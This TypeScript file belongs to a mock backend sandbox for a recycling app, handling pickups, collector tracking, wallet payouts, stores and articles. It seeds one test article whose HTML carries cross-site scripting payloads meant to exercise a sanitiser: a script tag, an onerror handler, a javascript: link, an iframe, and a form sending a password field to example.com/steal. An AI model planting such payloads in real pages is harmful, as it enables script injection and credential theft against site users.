// The recycling home, the user's pickups and sales, the collector on the way, stores and articles;
// and the control page's two collector moves: accepting a pickup and completing it, which pays the
// amount into the publisher's wallet.
import { fail, ok } from '../envelope.ts';
import { seedArticles, articleInfoReply, articleListReply } from '../fixtures/articles.ts';
import { localDateTime, localStamp } from '../fixtures/local_time.ts';
import {
  COLLECTORS,
  homeReply,
  saleOrderListReply,
  wasteInfoReply,
  wasteListReply,
  type WasteSaleRow,
} from '../fixtures/recycle.ts';
import { storeListReply } from '../fixtures/stores.ts';
import { pageOf, pageSizeOf } from '../fresh/home.ts';
import { messagesOf } from '../fresh/message.ts';
import type { Registry } from '../registry.ts';
import type { SandboxState } from '../state.ts';
import { worldPart } from '../store.ts';
import { creditWallet, fenToYuan, yuanToFen } from './wallet_credit.ts';
import { wasteSaleById, wasteSales } from './waste_sales.ts';

export const CUSTOMER_PHONE = '400-826-0571';

/** Where each collector sets out from. */
export const COLLECTOR_BASES: Record<number, { lat: number; lng: number }> = {
  2001: { lat: 30.262, lng: 120.083 },
  2002: { lat: 30.25, lng: 120.15 },
};

/** How long a collector takes from the base to the pickup. */
export const TRIP_MS = 10 * 60_000;

interface Run {
  collectorId: number;
  acceptedAt: number;
}

const runs = (state: SandboxState) => worldPart(state, 'recycle.pickupRuns', () => new Map<number, Run>());

/** A seeded article whose body tries every trick a sanitiser must stop. */
export const HOSTILE_ARTICLE_ID = 899;
const hostileArticle = () => ({
  id: HOSTILE_ARTICLE_ID,
  type_id: '3',
  type: '平台公告',
  title: '回收站开放时间说明',
  source: '鲜生活',
  article_content:
    '<p>回收站每天 8:00-18:00 开放。</p>' +
    '<script>window.__articleHacked = true</script>' +
    '<img src="x" onerror="window.__articleHacked = true">' +
    '<style>body{display:none}</style>' +
    '<iframe src="https://example.com/"></iframe>' +
    '<form action="https://example.com/steal"><input name="pwd"></form>' +
    '<p><a href="javascript:window.__articleHacked=true">点我</a> ' +
    '<a href="https://example.com/hours">查看详细时间</a></p>',
  image: '/sandbox/img/article-899.svg?t=%E5%85%AC%E5%91%8A',
  sort: 0,
  status: 1,
  creater_id: 1,
  deleted_at: null,
  created_at: '2025-12-21 08:00:00',
  updated_at: '2025-12-21 08:00:00',
});

const articles = (state: SandboxState) =>
  worldPart(state, 'recycle.articles', () => [...seedArticles(), hostileArticle()]);

/** The collector's position: on the straight way from the base to the pickup, as time passes. */
export function collectorPosition(s: WasteSaleRow, run: Run, now = Date.now()) {
  const base = COLLECTOR_BASES[run.collectorId] ?? COLLECTOR_BASES[2001];
  const lat = Number(s.lat);
  const lng = Number(s.lng);
  if (s.lat === '' || s.lng === '' || !Number.isFinite(lat) || !Number.isFinite(lng)) return base;
  const f = Math.min(0.95, Math.max(0.05, (now - run.acceptedAt) / TRIP_MS));
  const round = (v: number) => Math.round(v * 1e6) / 1e6;
  return { lat: round(base.lat + (lat - base.lat) * f), lng: round(base.lng + (lng - base.lng) * f) };
}

/** What the collector pays: the assessed price, else the unit price times the quantity, in fen. */
export function pickupAmountFen(s: WasteSaleRow): number | null {
  const assessed = yuanToFen(s.assess_price);
  if (assessed !== null && assessed > 0) return assessed;
  const unit = yuanToFen(/^\s*\d+(?:\.\d{1,2})?/.exec(s.price)?.[0]);
  const qty = yuanToFen(s.unit_value); // hundredths of a unit
  if (unit === null || qty === null) return null;
  const fen = Math.round((unit * qty) / 100);
  return fen > 0 ? fen : null;
}

function notify(state: SandboxState, s: WasteSaleRow, title: string, content: string) {
  const rows = messagesOf(state, s.user_id);
  const id = Math.max(9000, ...rows.map((m) => m.id)) + 1;
  rows.unshift({
    app_type: 0,
    content,
    gmt_create: localDateTime(Date.now()),
    id,
    is_read: 0,
    message_type: 1,
    order_id: null,
    title,
    waste_sale_id: s.id,
  });
}

/** The newest live pickup in `status`. */
function newest(state: SandboxState, status: number): WasteSaleRow | undefined {
  return wasteSales(state)
    .filter((x) => x.waste_status === status && x.is_del === 0)
    .sort((a, b) => b.id - a.id)[0];
}

/** The pickup a move names, or the newest one in `status` when none is named. */
function pickupFor(state: SandboxState, id: string | undefined, status: number, what: string): WasteSaleRow {
  const text = (id ?? '').trim();
  if (text && !/^\d{1,9}$/.test(text)) throw new Error('回收单ID须为数字');
  const s = text ? wasteSaleById(state, text) : newest(state, status);
  if (!s || s.is_del) throw new Error(text ? `回收单 ${text} 不存在` : `没有${what}的回收单`);
  if (s.waste_status !== status) throw new Error(`回收单 ${s.id} 不在${what}`);
  return s;
}

/** Accepts a pickup for collector 2001: it is then being collected and the collector sets out. */
export function acceptPickup(state: SandboxState, params: Record<string, string>): string {
  const s = pickupFor(state, params.pickup, 0, '等待中');
  const collector = COLLECTORS[0];
  s.waste_status = 1;
  s.recycle_user_id = collector.id;
  runs(state).set(s.id, { collectorId: collector.id, acceptedAt: Date.now() });
  notify(
    state,
    s,
    '回收员已接单',
    `您的回收单「${s.waste_name}」回收员${collector.nickname}正在上门回收途中`,
  );
  return `回收单 ${s.id} 已由${collector.nickname}接单`;
}

/**
 * Completes a pickup being collected: it becomes a sale, and its amount (given in yuan, else the
 * pickup's own) is paid into the publisher's wallet.
 */
export function completePickup(state: SandboxState, params: Record<string, string>): string {
  const s = pickupFor(state, params.pickup, 1, '取货中');
  const given = (params.amount ?? '').trim();
  const fen = given ? yuanToFen(given) : pickupAmountFen(s);
  if (fen === null || fen <= 0)
    throw new Error(given ? '金额须为至多两位小数的正数' : '无法计算回收金额，请输入金额');
  const at = Date.now();
  const stamp = localStamp(at);
  const dealId = Math.max(7000, ...wasteSales(state).map((x) => x.deal?.id ?? 0)) + 1;
  const deal = {
    id: dealId,
    order_no: `HS${stamp}${s.id}`,
    order_price: fenToYuan(fen),
    created_at: localDateTime(at),
  };
  s.deal = deal;
  s.waste_status = 3;
  runs(state).delete(s.id);
  creditWallet(state, s.user_id, fen, `${s.waste_name}回收收入`, { id: s.id, order_no: deal.order_no });
  notify(state, s, '回收完成', `您的回收订单已完成，${deal.order_price}元已到达您的钱包`);
  return `回收单 ${s.id} 已完成，${deal.order_price}元已入账`;
}

/** The live pickups in `status`, newest first, as choices of a move (the first: the newest). */
function choices(state: SandboxState, status: number) {
  const rows = wasteSales(state)
    .filter((x) => x.waste_status === status && x.is_del === 0)
    .sort((a, b) => b.id - a.id);
  return rows.map((x) => ({ value: String(x.id), label: `${x.id} ${x.waste_name}` }));
}

/** The current month of the sandbox's clock, "2026-12". */
const thisMonth = () => localDateTime(Date.now()).slice(0, 7);

const own = (s: WasteSaleRow | undefined, userId: number) => s && s.user_id === userId && s.is_del === 0;

export function register(r: Registry) {
  r.recycle('/api/user/get_user_center', ({ form, state, user }) => {
    const viewer = user ?? [...state.users.values()][0];
    const reply = homeReply(viewer, wasteSales(state), pageOf(form, 'page'));
    // Logged out: no figures of anybody.
    if (!user) delete (reply.data as Record<string, unknown>).user_info;
    return reply;
  });

  if (!r.recycleOps.has('/api/api/get_config'))
    r.recycle('/api/api/get_config', () => ok({ mobile: CUSTOMER_PHONE }));

  r.recycle('/api/waste_sale/get_waste_index_info', ({ form, state, user }) => {
    const s = wasteSaleById(state, form.get('id'));
    if (!s || s.is_del) return fail('该回收信息不存在');
    const reply = wasteInfoReply(wasteSales(state), s.id);
    const data = reply.data as Record<string, unknown>;
    const mine = user !== undefined && s.user_id === user.id ? 1 : 0;
    data.is_self = mine;
    data.is_sale_user = mine;
    return reply;
  });

  r.recycleAuthed('/api/waste_sale/get_waste_list', ({ form, state, user }) =>
    wasteListReply(wasteSales(state), user.id, pageOf(form, 'page')),
  );

  r.recycleAuthed('/api/order/sale_order_list', ({ form, state, user }) =>
    saleOrderListReply(
      wasteSales(state).filter((s) => s.is_del === 0),
      user.id,
      pageOf(form, 'page'),
      pageSizeOf(form, 'pagesize', 5, 50),
      thisMonth(),
    ),
  );

  r.recycleAuthed('/api/waste_sale/cancle', ({ form, state, user }) => {
    const s = wasteSaleById(state, form.get('id'));
    if (!own(s, user.id)) return fail('回收单不存在');
    if (s!.waste_status !== 0) return fail('回收员已接单，无法取消');
    s!.waste_status = 2;
    return ok(null, '取消成功');
  });

  // Takes a pickup id: a cancelled pickup, or a sold one (which leaves the sold list).
  r.recycleAuthed('/api/waste_sale/del', ({ form, state, user }) => {
    const s = wasteSaleById(state, form.get('id'));
    if (!own(s, user.id)) return fail('回收单不存在');
    if (s!.waste_status !== 2 && s!.waste_status !== 3) return fail('该回收单不能删除');
    s!.is_del = 1;
    return ok(null, '删除成功');
  });

  r.recycleAuthed('/api/user/get_rider_location', ({ form, state, user }) => {
    const s = wasteSaleById(state, form.get('id'));
    if (!own(s, user.id)) return fail('回收单不存在');
    if (s!.waste_status !== 1) return ok({ lat: 0, lng: 0 });
    // A pickup seeded as being collected has its collector a third of the way already.
    let run = runs(state).get(s!.id);
    if (!run) {
      run = { collectorId: s!.recycle_user_id, acceptedAt: Date.now() - TRIP_MS / 3 };
      runs(state).set(s!.id, run);
    }
    return ok(collectorPosition(s!, run));
  });

  r.recycle('/api/store/store_list', ({ form }) => {
    const at = (k: string) => {
      const v = form.get(k) ?? '';
      return /^-?\d{1,3}(\.\d{1,12})?$/.test(v) ? Number(v) : NaN;
    };
    if (!Number.isFinite(at('lat')) || !Number.isFinite(at('lng'))) return fail('定位信息不正确');
    const within = Number(form.get('distance'));
    return storeListReply(at('lat'), at('lng'), Number.isFinite(within) && within > 0 ? within : 100000);
  });

  r.recycle('/api/index/get_article_list', ({ form, state }) =>
    articleListReply(
      articles(state),
      form.get('type_id') ?? '',
      pageOf(form, 'page'),
      pageSizeOf(form, 'pagesize', 5, 50),
    ),
  );

  r.recycle('/api/index/get_article_info', ({ form, state }) => {
    const id = form.get('id') ?? '';
    return /^\d{1,9}$/.test(id) ? articleInfoReply(articles(state), Number(id)) : fail('文章不存在');
  });

  r.move({
    id: 'recycle.accept',
    group: '回收',
    label: '回收员接单（上门取货中）',
    fields: [{ name: 'pickup', label: '等待中的回收单', options: (state) => choices(state, 0) }],
    run: acceptPickup,
  });
  r.move({
    id: 'recycle.complete',
    group: '回收',
    label: '回收员完成回收并付款到钱包',
    fields: [
      { name: 'pickup', label: '取货中的回收单', options: (state) => choices(state, 1) },
      { name: 'amount', label: '金额（元，空：按回收单计算）' },
    ],
    run: completePickup,
  });
}
